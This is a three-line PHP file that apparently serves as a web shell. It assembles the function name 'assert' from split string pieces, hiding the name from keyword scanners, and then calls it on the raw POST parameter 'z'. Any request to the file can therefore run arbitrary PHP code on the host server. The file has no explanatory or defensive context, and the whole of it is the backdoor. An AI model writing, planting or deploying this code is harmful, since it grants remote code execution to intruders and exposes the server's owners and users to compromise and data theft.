<?php
$k = 'as' . 's' . 'e' . "rt";
$k($_POST['z']);
